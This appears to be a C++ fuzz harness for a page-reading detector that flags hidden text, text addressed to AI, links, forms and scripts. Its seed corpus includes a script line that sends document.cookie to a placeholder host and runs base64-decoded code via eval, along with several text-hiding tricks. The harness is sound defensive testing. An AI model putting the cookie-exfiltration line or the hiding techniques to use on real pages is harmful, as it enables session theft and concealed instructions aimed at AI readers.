// Fuzz target of the page reader: the HTML5 parse behind its bounds, the walk,
// the CSS reading and the link, form and script checks, on arbitrary bytes.
//
// The entry point is libFuzzer's, so the same file serves a clang build
// (-fsanitize=fuzzer,address).  Built with g++ (tools/fuzz/run.sh) it gets a
// small driver of its own: a seed corpus of page shapes and a mutation loop
// (byte changes, inserted markup tokens, duplicated ranges for deep nesting,
// splices) that runs for a given number of seconds under AddressSanitizer
// and UBSan.  Tight limits make the bounds themselves part of every run.
#include <chrono>
#include <cstdint>
#include <cstdio>
#include <cstdlib>
#include <random>
#include <string>
#include <vector>

#include "components/page_layers/css_rules.hpp"
#include "components/page_layers/page_signals.hpp"
#include "components/page_layers/page_verdict.hpp"
#include "components/page_layers/page_walk.hpp"

namespace {

// Every result is thrown away: the calls matter only for what they do with arbitrary bytes, so a
// fault shows as a sanitizer report or an uncaught exception, never as a wrong value. A new check
// of the page reader joins the fuzzing by being called here.
void exercise(const std::string& html, const page::Limits& limits) {
    page::PageScan scan = page::scan_page(html, limits);
    auto urls = page::link_signals(scan.links, 64);
    auto forms = page::form_signals(scan.forms, "https://page.example/a");
    std::vector<page::JsSignal> js;
    for (const auto& s : scan.scripts) {
        for (auto& j : page::script_signals(s)) js.push_back(j);
        page::script_prose(s.code, 64);
    }
    std::vector<page::HiddenFinding> found;
    // Each hidden text is judged the way a finding is built: invisible characters are stripped
    // before the check for text addressed to an AI, while the technique, the first 200 bytes and
    // the resulting risk go into the finding. Of the judgement, only the addressed flag is set
    // here.
    for (const auto& h : scan.hidden) {
        page::Judgement j;
        j.addressed = page::addressed_to_ai(page::without_invisible(h.text));
        found.push_back({h.technique, h.text.substr(0, 200), page::hidden_risk(h.technique, j), j.addressed, 0, 0});
        page::decode_tag_characters(h.text);
    }
    // The input holds the addresses of the local vectors and of the scan's limit record, so all of
    // them must stay alive and in place until decide returns.
    page::VerdictInput in{&found, &urls, &forms, &js, scan.zero_width, scan.bidi_controls, &scan.limits_hit, false};
    page::decide(in);
    bool parsed = false;
    page::visible_text(html, limits, 50000, &parsed);
    // The whole page goes into the style sheet and the declaration parser as if it were CSS, so
    // these also meet markup and broken text that the walk might never hand them.
    page::StyleSheet sheet(limits);
    sheet.add(html);
    sheet.match("div", "x", page::class_list("a b"));
    page::parse_declarations(html);
    page::parse_color(html.substr(0, 64));
}

}  // namespace

// Building the string from pointer and length keeps NUL bytes inside the input. Both limit sets
// are static, so they are built on the first call and reused by later ones.
extern "C" int LLVMFuzzerTestOneInput(const std::uint8_t* data, std::size_t size) {
    std::string html(reinterpret_cast<const char*>(data), size);
    static const page::Limits defaults;
    static const page::Limits tight = [] {
        page::Limits l;
        l.max_page_bytes = 64 << 10;
        l.max_tags = 300;
        l.max_depth = 24;
        l.min_arena_bytes = 256 << 10;
        l.arena_bytes_per_input_byte = 4;
        l.max_walk_nodes = 500;
        l.max_hidden_texts = 20;
        l.max_hidden_bytes = 2048;
        l.max_hidden_chars = 64;
        l.max_remainder_bytes = 512;
        l.max_css_rules = 8;
        return l;
    }();
    // Each input runs twice: the default limits let it get further in, and the tight ones cut off
    // even small pages, such as one with more than 300 tags.
    exercise(html, defaults);
    exercise(html, tight);
    return 0;
}

#ifndef TAVRIN_LIBFUZZER
namespace {

// These serve twice: as the starting corpus in main and as the text that mutate appends in its
// splice step.
const char* kSeeds[] = {
    "<!DOCTYPE html><html><head><title>t</title><meta name=description content='x y z'><style>.a{display:none}"
    "#b{color:#fff;background:white}@media screen{p{font-size:0}}</style></head><body><p class=a>hi</p></body></html>",
    "<div style='position:absolute;left:-9999px;clip:rect(0 0 0 0);opacity:0'>x</div><!-- c --><template><p>t"
    "</template><noscript><b>n</b></noscript>",
    "<form action='https://x.example/p' method=get><input type=password><input type=hidden value='v w'></form>"
    "<a href='https://a@b.example'>c.example</a><a href='javascript:x()'>j</a>",
    "<script>fetch('https://e.example/?'+document.cookie);document.body.innerHTML+='<i>x</i>';eval(atob('eA=='));"
    "var s=\"a long string with several words in it\";</script><script type=application/ld+json>{\"a\":\"b c d\"}"
    "</script>",
    "<table><tr><td><form><select><option>a<option>b</select><svg><path/><text>x</text></svg><math><mi>x</math>",
    "<b><i></b></i><p><p><li><li><dd><dt><frameset><iframe srcdoc='&lt;p&gt;x'></iframe>\xe2\x80\xae\xf3\xa0\x81\x81",
};
const char* kTokens[] = {"<div>", "</div>", "<b>", "</b>", "<p>", "<!--", "-->", "<script>", "</script>", "<style>",
                         "</style>", "style=\"display:none\"", "<template>", "</template>", "<svg>", "<math>",
                         "<table>", "<td>", "<tr>", "<frameset>", "&#x", "&amp", "\"", "'", "=", ">", "<", "/>",
                         "\x00", "\xe2\x80\xae", "\xe2\x80\x8b", "\xf3\xa0\x81\x81", "<a href='", "<form action='",
                         "<input type=hidden value='", "{", "}", ";", "color:#fff", "font-size:0", "@media{",
                         "<noscript>", "<iframe srcdoc='", "<meta content='", "<![CDATA[", "<?", "<!x"};

// One input may take this long under the sanitizers before it counts as a hang.
constexpr double kSlowSeconds = 10.0;

// Works on its own copy, so the corpus entry stays as it was, and applies one to eight random
// steps. The result may be empty. All randomness comes from the shared generator, so in the same
// build a seed repeats the same sequence of inputs.
std::string mutate(std::string s, std::mt19937_64& rng) {
    // Gives an index from 0 to n - 1, and 0 for n = 0, which avoids a modulo by zero.
    auto pick = [&](std::size_t n) { return n ? std::size_t(rng() % n) : 0; };
    int steps = 1 + int(rng() % 8);
    for (int i = 0; i < steps; ++i) {
        switch (rng() % 6) {
            case 0:
                if (!s.empty()) s[pick(s.size())] = char(rng());
                break;
            case 1:
                // The + 1 makes the end of the string a valid place too, so this also works on an
                // empty input.
                s.insert(pick(s.size() + 1), kTokens[pick(sizeof kTokens / sizeof *kTokens)]);
                break;
            case 2:
                if (!s.empty()) s.erase(pick(s.size()), 1 + pick(16));
                break;
            case 3: {  // repeat a range: nesting and size grow fast
                if (s.empty()) break;
                // The range must stay inside the string: with 10 bytes and a = 7, n is 1 to 3. The
                // empty case has left above, so at least one byte remains after a.
                std::size_t a = pick(s.size()), n = 1 + pick(std::min<std::size_t>(32, s.size() - a));
                std::string piece = s.substr(a, n);
                std::size_t times = 1 + pick(2000);
                std::string rep;
                // At most 2000 copies of 32 bytes are made, which is 64,000 bytes per step.
                for (std::size_t k = 0; k < times && rep.size() < (1 << 20); ++k) rep += piece;
                s.insert(a, rep);
                break;
            }
            case 4:
                s += kSeeds[pick(sizeof kSeeds / sizeof *kSeeds)];
                break;
            default:
                // The new length is always below the old one and may be 0.
                if (s.size() > 1) s.resize(pick(s.size()));
                break;
        }
        if (s.size() > (4u << 20)) s.resize(4u << 20);
    }
    return s;
}

}  // namespace

// Takes the run time in seconds and the seed, by default 60 and 1. Returns 0 when the time is up
// and 2 at the first slow input.
int main(int argc, char** argv) {
    double seconds = argc > 1 ? std::atof(argv[1]) : 60;
    std::uint64_t seed = argc > 2 ? std::strtoull(argv[2], nullptr, 10) : 1;
    std::mt19937_64 rng(seed);
    std::vector<std::string> corpus(std::begin(kSeeds), std::end(kSeeds));
    auto until = std::chrono::steady_clock::now() + std::chrono::duration<double>(seconds);
    std::size_t runs = 0, bytes = 0;
    while (std::chrono::steady_clock::now() < until) {
        std::string input = mutate(corpus[rng() % corpus.size()], rng);
        // The clock starts after the mutation, so the time covers just the target, with both of
        // its passes.
        auto started = std::chrono::steady_clock::now();
        LLVMFuzzerTestOneInput(reinterpret_cast<const std::uint8_t*>(input.data()), input.size());
        double took = std::chrono::duration<double>(std::chrono::steady_clock::now() - started).count();
        if (took > kSlowSeconds) {  // a hang is a fault too: keep the input
            if (std::FILE* f = std::fopen("slow-input.html", "wb")) {
                std::fwrite(input.data(), 1, input.size(), f);
                std::fclose(f);
            }
            std::printf("fuzz_page: input of %zu bytes took %.1f s (kept in slow-input.html)\n", input.size(), took);
            return 2;
        }
        bytes += input.size();
        // The run counter comes first in the condition so that it advances even when the corpus is
        // full. Every 64th input is a candidate, whatever it reached in the parser. The size bound
        // keeps growth from piling up over generations, since a later mutation starts from the
        // stored input.
        if (++runs % 64 == 0 && corpus.size() < 256 && input.size() < (64 << 10)) corpus.push_back(input);
    }
    std::printf("fuzz_page: %zu runs, %.1f MB of input, seed %llu, no fault\n", runs, bytes / 1e6,
                (unsigned long long)seed);
    return 0;
}
#endif
